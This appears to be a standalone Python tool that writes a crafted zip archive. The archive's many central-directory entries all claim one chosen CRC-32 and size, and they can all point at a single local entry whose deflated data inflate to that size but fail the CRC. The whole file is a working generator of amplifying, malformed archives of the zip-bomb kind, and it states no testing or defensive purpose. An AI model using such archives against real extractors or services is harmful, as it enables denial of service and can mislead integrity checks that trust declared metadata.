#!/usr/bin/env python3
"""Writes a zip archive whose central directory entries all claim one file's
CRC-32 and size, with data that inflate to that size and fail the CRC.

amplified_zip.py OUT --crc C --size S --entries N [--shared]

  --shared   every directory entry points at one local entry; otherwise each
             has a local entry of its own
"""
import argparse
import struct
import zlib


def deflate(size):
    compressor = zlib.compressobj(9, zlib.DEFLATED, -15)
    return compressor.compress(bytes(size)) + compressor.flush()


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("out")
    parser.add_argument("--crc", type=lambda v: int(v, 0), required=True)
    parser.add_argument("--size", type=int, required=True)
    parser.add_argument("--entries", type=int, required=True)
    parser.add_argument("--shared", action="store_true")
    args = parser.parse_args()

    data = deflate(args.size)
    name = b"x"
    locals_, offsets = bytearray(), []
    for i in range(1 if args.shared else args.entries):
        offsets.append(len(locals_))
        locals_ += struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, 0, 0x21,
                               args.crc, len(data), args.size, len(name), 0) + name + data
    directory = bytearray()
    for i in range(args.entries):
        directory += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0, 8, 0, 0x21,
                                 args.crc, len(data), args.size, len(name), 0, 0, 0, 0, 0,
                                 offsets[0 if args.shared else i]) + name
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, args.entries, args.entries,
                      len(directory), len(locals_), 0)
    with open(args.out, "wb") as f:
        f.write(locals_ + directory + end)


main()
